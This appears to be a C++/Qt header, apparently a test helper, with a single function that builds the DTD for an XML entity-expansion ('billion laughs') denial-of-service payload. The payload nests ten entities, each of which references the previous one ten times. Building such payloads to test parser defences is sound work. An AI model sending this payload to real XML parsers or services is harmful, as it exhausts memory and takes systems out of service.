#pragma once

// The DTD of an "entity expansion" attack: entity l0 is the seed, each of l1 to
// l<levels> ten references to the one before, so that &l<levels>; grows to 10^levels seeds.

#include <QByteArray>
#include <QString>

inline QByteArray EntityExpansionDoctype(const QByteArray &root, const QByteArray &seed, int levels = 10)
{
    QByteArray doctype = "<!DOCTYPE " + root + " [<!ENTITY l0 \"" + seed + "\">";
    for (int i = 1; i <= levels; ++i)
        doctype += QStringLiteral("<!ENTITY l%1 \"&l%2;&l%2;&l%2;&l%2;&l%2;&l%2;&l%2;&l%2;&l%2;&l%2;\">")
                       .arg(i)
                       .arg(i - 1)
                       .toLatin1();
    return doctype + "]>";
}
